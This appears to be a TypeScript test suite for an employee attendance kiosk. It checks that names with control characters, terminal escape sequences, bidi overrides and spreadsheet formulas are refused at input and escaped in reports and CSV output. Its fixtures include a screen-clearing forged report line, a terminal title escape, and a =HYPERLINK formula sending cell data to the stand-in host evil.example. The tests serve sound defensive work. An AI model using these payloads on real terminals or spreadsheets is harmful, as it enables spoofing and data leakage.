/*
 * Follows text with control characters and spreadsheet formulas through the places where names
 * enter and leave the program. On the way in, the kiosk API and the admin commands must refuse
 * such names and store nothing. On the way out, tests write the text straight into the tables,
 * past those checks, and expect the terminal report, the employee list and the CSV to show it in a
 * harmless form. rawControls is the common measure for output, and hostileNames the common input.
 */
import { mkdtempSync, readFileSync, rmSync, statSync } from 'node:fs';
import { tmpdir } from 'node:os';
import path from 'node:path';
import { afterEach, beforeEach, describe, expect, it } from 'vitest';
import { runAdmin } from '../src/admin/cli.ts';
import { formatReport, reportCsv } from '../src/admin/report-output.ts';
import { buildReport } from '../src/attendance/report.ts';
import { openStore } from '../src/db/connect.ts';
import { databaseKinds, type TestDatabase } from './support/databases.ts';
import { HOUR, KioskFixture, SITE_ZONE } from './support/kiosk-fixture.ts';

// What a terminal acts on: C0, DEL, C1, line separators, bidi controls. Any of them in printed
// output means a client's text could draw on the administrator's screen.
function rawControls(text: string): string[] {
  // Code points, not grapheme clusters: each control character is its own code point.
  return Array.from(text).filter((character) => {
    // Array.from never yields an empty string, so the fallback only satisfies the type.
    const code = character.codePointAt(0) ?? 0;
    // Newlines count too, so callers split the text into lines or cut off the last newline first.
    // For example U+001B falls under the first range, U+009B under the second and U+202E under the
    // first bidi range, while é (U+00E9) passes.
    return (
      code < 0x20 ||
      (code >= 0x7f && code <= 0x9f) ||
      code === 0x2028 ||
      code === 0x2029 ||
      (code >= 0x202a && code <= 0x202e) ||
      (code >= 0x2066 && code <= 0x2069)
    );
  });
}

// A name that, printed raw, ends the report line, forges one of its own and clears the screen.
const FORGED_LINE = 'Mallory\n2024-03-05  #1 Alice Martin: 08:00-17:00; 9.00 h\u001b[2J';

/**
 * Used for punches, for adding and for renaming, so an entry added here is tried at all three. A
 * name needs at least one character that rawControls would report.
 */
const hostileNames = [
  { label: 'a NUL', name: 'Ada\u0000Lovelace' },
  { label: 'a newline that forges a report line', name: FORGED_LINE },
  { label: 'a carriage return', name: 'Ada\rBob' },
  { label: 'a tab', name: 'Ada\tLovelace' },
  { label: 'an escape sequence', name: 'Ada \u001b[31mred' },
  { label: 'DEL', name: 'Ada\u007f' },
  { label: 'a C1 control sequence introducer', name: 'Ada\u009b2J' },
  { label: 'a right-to-left override', name: 'Ada \u202egnp.exe' },
  { label: 'a right-to-left isolate', name: 'Ada \u2067x\u2069' },
  { label: 'a line separator', name: 'Ada\u2028Bob' },
];

describe.each(databaseKinds())('names sent to the kiosk API on $label', (kind) => {
  let database: TestDatabase;
  let kiosk: KioskFixture;

  beforeEach(async () => {
    database = await kind.create();
    kiosk = await KioskFixture.create(database.store);
  });

  afterEach(async () => {
    await kiosk.close();
    await database.dispose();
  });

  // Takes the JSON as text, not as an object, so a test can alter the encoded form before it is
  // sent.
  const punchWithName = (payload: string) =>
    kiosk.app.inject({
      method: 'POST',
      url: '/kiosk-api/api/punch',
      headers: { 'content-type': 'application/json' },
      payload,
    });
  // The other fields are well formed, which leaves the name as the cause of a 400.
  const body = (name: string): string =>
    JSON.stringify({ employee_id: 1, employee_name: name, client_timestamp: kiosk.localNow() });

  it.each(hostileNames)(
    'refuses a punch whose name holds $label, and stores nothing',
    async ({ name }) => {
      const answer = await punchWithName(body(name));
      expect({ status: answer.statusCode, body: answer.json<unknown>() }).toEqual({
        status: 400,
        body: { error: 'bad_request' },
      });
      // Punches refused for want of verification are kept in this table; one refused for its name
      // must not get even that far.
      expect(await database.store.db.selectFrom('refused_punches').selectAll().execute()).toEqual(
        [],
      );
    },
  );

  it('refuses a name with a lone surrogate, which is not text', async () => {
    const answer = await punchWithName(body('Ada').replace('"Ada"', '"Ada\\ud800"'));
    expect(answer.statusCode).toBe(400);
  });

  // The emoji is itself two surrogates in UTF-16, so a check against lone ones has to let a proper
  // pair through.
  it.each([
    { label: 'letters outside ASCII', name: 'Zoë Müller-Łukasiewicz' },
    { label: 'an emoji (a surrogate pair)', name: 'Ada 😀' },
    { label: 'right-to-left script', name: 'دانا כהן' },
  ])('takes a name with $label as sent', async ({ name }) => {
    const answer = await punchWithName(body(name));
    // Unverified, so refused and kept for review: the name got past the schema unchanged.
    expect(answer.statusCode).not.toBe(400);
    const rows = await database.store.db
      .selectFrom('refused_punches')
      .select('employee_name')
      .execute();
    expect(rows).toEqual([{ employee_name: name }]);
  });
});

describe.each(databaseKinds())('stored text in the report on $label', (kind) => {
  let database: TestDatabase;
  let kiosk: KioskFixture;

  beforeEach(async () => {
    database = await kind.create();
    kiosk = await KioskFixture.create(database.store);
  });

  afterEach(async () => {
    await kiosk.close();
    await database.dispose();
  });

  it('writes control characters out in the terminal report and the CSV, and defuses formulas', async () => {
    // Months count from 0, so this is 5 March, 16:00 UTC, which the expected lines show as 08:00
    // at the site.
    kiosk.clock.set(Date.UTC(2024, 2, 5, 16));
    const alice = await kiosk.enrol('Alice Martin');
    // A single punch opens a shift and nothing closes it, hence "08:00-open; 0.00 h" in the
    // report.
    expect((await kiosk.verifyAndPunch(alice)).statusCode).toBe(200);
    // Text stored before names were checked, as an older version could have kept it.
    await database.store.db
      .updateTable('employees')
      .set({ name: `${FORGED_LINE}\u202e` })
      .where('id', '=', alice.id)
      .execute();
    // Inserted directly, since the API would refuse the second name. Its timestamp ends in a
    // newline too, so columns other than the name have to be written out as well.
    await database.store.db
      .insertInto('refused_punches')
      .values([
        {
          employee_id: 999,
          employee_name: '=HYPERLINK("http://evil.example/?"&A1,"Open")',
          client_timestamp: '2024-03-05T08:00:00.000',
          server_time: Date.UTC(2024, 2, 5, 16, 5),
          reason: 'not_verified',
        },
        {
          employee_id: 998,
          employee_name: '\u001b]0;owned\u0007@SUM(1)',
          client_timestamp: '2024-03-05T08:00:00.000\n',
          server_time: Date.UTC(2024, 2, 5, 16, 6),
          reason: 'not_verified',
        },
      ])
      .execute();

    const report = await buildReport(database.store, {
      timeZone: SITE_ZONE,
      maxShiftMs: 16 * HOUR,
    });
    const lines = formatReport(report, SITE_ZONE).split('\n');
    // The split removes every newline, so one left raw in a name is not found here; it would add a
    // line and fail the comparison below.
    expect(lines.flatMap(rawControls)).toEqual([]);
    expect(lines).toEqual([
      `2024-03-05  #${alice.id} Mallory\\u{A}2024-03-05  #1 Alice Martin: 08:00-17:00; 9.00 h\\u{1B}[2J\\u{202E}: 08:00-open; 0.00 h`,
      '',
      'Refused punches (no verification):',
      '2024-03-05  #999 =HYPERLINK("http://evil.example/?"&A1,"Open"): client time 2024-03-05T08:00:00.000, received 08:05',
      '2024-03-05  #998 \\u{1B}]0;owned\\u{7}@SUM(1): client time 2024-03-05T08:00:00.000\\u{A}, received 08:06',
      '',
    ]);

    // The refused punches stay on the terminal; the CSV is the shifts CSV, one row per shift.
    const csv = reportCsv(report);
    // Rows end in CR LF, so a lone newline or carriage return inside a cell survives this split
    // and would be reported.
    expect(csv.split('\r\n').flatMap(rawControls)).toEqual([]);
    // slice(1) drops the header; the empty string at the end comes from the line break after the
    // last row.
    expect(csv.split('\r\n').slice(1)).toEqual([
      `${alice.id},Mallory\\u{A}2024-03-05  #1 Alice Martin: 08:00-17:00; 9.00 h\\u{1B}[2J\\u{202E},2024-03-05,2024-03-05 08:00,,2024-03-05T16:00:00Z,,0.00,0.00,0.00,no,forgotten_check_out,,`,
      '',
    ]);
  });

  it.each([
    { label: 'an equals sign', name: '=1+1', cell: "'=1+1" },
    { label: 'a plus sign', name: '+1', cell: "'+1" },
    { label: 'a minus sign', name: '-1', cell: "'-1" },
    { label: 'an at sign', name: '@SUM(A1)', cell: "'@SUM(A1)" },
    { label: 'a tab before an equals sign', name: '\t=1', cell: '\\u{9}=1' },
    { label: 'a plain name', name: 'Ann Lee', cell: 'Ann Lee' },
    {
      label: 'a formula with quotes and commas',
      name: '=HYPERLINK("http://evil.example/?"&A1,"Open")',
      cell: `"'=HYPERLINK(""http://evil.example/?""&A1,""Open"")"`,
    },
  ])(
    'gives a CSV cell that starts with $label a form no spreadsheet runs',
    async ({ name, cell }) => {
      kiosk.clock.set(Date.UTC(2024, 2, 5, 16));
      const alice = await kiosk.enrol('Alice Martin');
      expect((await kiosk.verifyAndPunch(alice)).statusCode).toBe(200);
      // Stored as an older version, which checked no names, could have kept it.
      await database.store.db
        .updateTable('employees')
        .set({ name })
        .where('id', '=', alice.id)
        .execute();
      const report = await buildReport(database.store, {
        timeZone: SITE_ZONE,
        maxShiftMs: 16 * HOUR,
      });
      // The first row after the header; if it is missing, the empty string fails the comparison
      // instead of throwing.
      const row = reportCsv(report).split('\r\n')[1] ?? '';
      // Compared as a prefix because a quoted cell may contain commas, so splitting at commas
      // would cut it apart. The closing comma shows that the cell ends there.
      const prefix = `${alice.id},${cell},`;
      expect(row.slice(0, prefix.length)).toBe(prefix);
    },
  );
});

describe('names on the admin command line', () => {
  let dir: string;
  let env: Record<string, string>;
  let output: string;
  // Clears the output first, so a check sees the text of the latest command only. The result is
  // the exit code, 0 for success and 1 for a refusal.
  const run = async (...argv: string[]): Promise<number> => {
    output = '';
    return runAdmin(argv, env, (text) => (output += text));
  };

  beforeEach(() => {
    dir = mkdtempSync(path.join(tmpdir(), 'attendance-admin-text-'));
    // A fresh directory for each test means an empty database, so the first employee added has the
    // id 1.
    env = { DATA_DIR: dir, SITE_TIME_ZONE: SITE_ZONE };
  });

  afterEach(() => {
    rmSync(dir, { recursive: true, force: true });
  });

  it.each(hostileNames)('refuses to add an employee whose name holds $label', async ({ name }) => {
    expect(await run('add', name)).toBe(1);
    expect(output).toMatch(
      /^the name contains a control or formatting character \(U\+[0-9A-F]{4}\)/,
    );
    // A refused name must not lead to a printed enrolment address, and the empty list then shows
    // that no employee was stored.
    expect(output).not.toContain('otpauth://');
    expect(await run('list')).toBe(0);
    expect(output).toBe('No employees.\n');
  });

  it.each(hostileNames)('refuses to rename an employee to a name with $label', async ({ name }) => {
    expect(await run('add', 'Ann Lee')).toBe(0);
    expect(await run('rename', '1', name)).toBe(1);
    expect(output).toContain('control or formatting character');
    expect(await run('list')).toBe(0);
    // The old name still ends the line, so the refused rename changed nothing.
    expect(output).toMatch(/ {2}Ann Lee\n$/);
  });

  it('writes out the control characters of a stored name in the list', async () => {
    expect(await run('add', 'Ann Lee')).toBe(0);
    // Opens the database file that the commands use and writes past their name check. The update
    // needs no condition with one employee, and the store is closed before the next command opens
    // the file.
    const store = openStore({ kind: 'sqlite', file: path.join(dir, 'attendance.sqlite') });
    try {
      await store.db.updateTable('employees').set({ name: FORGED_LINE }).execute();
    } finally {
      await store.close();
    }
    expect(await run('list')).toBe(0);
    // The list ends in a newline, itself a control character, so the last character is cut off
    // before the check.
    expect(rawControls(output.slice(0, -1))).toEqual([]);
    // The date depends on the day of the run, so it is matched by its shape. The split must give
    // one line and an empty rest, which a raw newline in the name would break.
    expect(output.split('\n')).toEqual([
      expect.stringMatching(
        /^ {4}1 {2}active {4}since \d{4}-\d{2}-\d{2} {2}Mallory\\u\{A\}2024-03-05 {2}#1 Alice Martin: 08:00-17:00; 9\.00 h\\u\{1B\}\[2J$/,
      ),
      '',
    ]);
  });

  it('writes the CSV readable by its owner only', async () => {
    const file = path.join(dir, 'r.csv');
    expect(await run('report', '--csv', file)).toBe(0);
    // With no employees at all the file still gets its header row.
    expect(readFileSync(file, 'utf8')).toContain('employee_id,employee_name');
    // The file did not exist before the command ran, so these permissions are the ones the command
    // gave it.
    expect(statSync(file).mode & 0o777).toBe(0o600);
  });
});
